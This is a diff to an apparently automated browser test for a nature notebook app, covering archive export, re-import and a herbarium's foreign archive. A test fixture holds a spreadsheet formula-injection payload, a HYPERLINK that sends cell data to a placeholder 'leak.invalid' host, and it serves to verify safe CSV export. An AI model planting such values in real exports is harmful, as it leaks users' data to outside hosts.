@@ -3,8 +3,9 @@
  * browser profile, exported as a Darwin Core Archive, and imported into a second, empty profile,
  * where both come back with their photographs, positions and notes; importing again adds nothing.
  * On the way: what the app says you have seen, a catalogue name a spreadsheet would run exported
- * exactly in the archive and with an apostrophe in the CSV, a date next year refused, and a file
- * that is no archive turned away.
+ * exactly in the archive and with an apostrophe in the CSV, a date next year refused, a file that
+ * is no archive turned away, and a herbarium's archive from another program of which only the plant
+ * of this guide comes in, as the herbarium's record.
  */
 import { readFileSync } from 'node:fs';
 import { fileURLToPath } from 'node:url';
@@ -19,6 +20,7 @@ import { sampleCatalogue } from '../../service/data/sample';
 import { firstSync, waitForPath } from './app';
 import { launchBrowser, watchPagePolicy } from './browser';
 import { openFromDrawer } from './tour';
+import { FOREIGN_ROWS, foreignArchive, HERBARIUM } from '../../app/src/testSupport/foreignArchive';
 
 const root = fileURLToPath(new URL('../..', import.meta.url));
 const HOSTILE_NAME = '=HYPERLINK("http://leak.invalid/?q="&A2,"Open")';
@@ -38,6 +40,8 @@ describe('a notebook moved to another profile by its archive', () => {
   const contexts: BrowserContext[] = [];
   let speciesId: string;
   let archive: Buffer;
+  /** Another species of the guide, by its name alone, as a herbarium's archive writes it. */
+  let otherName: string;
 
   async function profile(): Promise<{ page: Page; violations: string[] }> {
     const context = await browser.newContext({
@@ -89,6 +93,7 @@ describe('a notebook moved to another profile by its archive', () => {
     // A species whose names a spreadsheet would run as formulas.
     source.species[0].fields = { ...source.species[0].fields, scientificName: HOSTILE_NAME, commonName: '+SUM(1,2)' };
     speciesId = String(source.species[0].id);
+    otherName = String(source.species[1].fields.scientificNameAlone ?? '').replace(/<[^>]+>/g, '');
     service = await startService({
       memory: true,
       port: 0,
@@ -197,6 +202,22 @@ describe('a notebook moved to another profile by its archive', () => {
     await summary.getByText('2 sightings, 0 new, 2 already here').waitFor();
     await summary.getByRole('button', { name: 'Close' }).click();
     expect((await services(page, 's.notebook.list()')).length).toBe(2);
+
+    // A herbarium's archive as GBIF's publishing tool writes it: the plant of this guide comes in as the
+    // herbarium's record, the bird stays out, and a specimen is no sighting of one's own.
+    const specimen = ['KLB:1', 'PreservedSpecimen', '2006-01-02', otherName, '', 'J. Vask', 'KLB', '46.51', '7.93'];
+    await importFile(page, {
+      name: 'herbarium.zip',
+      mimeType: 'application/zip',
+      buffer: Buffer.from(foreignArchive([specimen, FOREIGN_ROWS[1]])),
+    });
+    await summary.getByText('2 occurrences: 1 of a species in this guide, new; 1 skipped, not in this guide').waitFor();
+    await summary.getByRole('button', { name: 'Import 1' }).click();
+    await page.getByText(`From ${HERBARIUM}`).waitFor();
+    await expect.poll(() => rows.count()).toBe(3);
+    expect(await page.getByText(/^\d+ of 12 species seen$/).textContent()).toBe('1 of 12 species seen');
+    const kept = (await services(page, 's.notebook.list()')).find((x: any) => x.occurrenceID === 'KLB:1');
+    expect([kept.eventDate, kept.source.basisOfRecord, kept.source.recordedBy]).toEqual(['2006-01-02', 'PreservedSpecimen', 'J. Vask']);
     expect(violations).toEqual([]);
   }, 240000);
 });
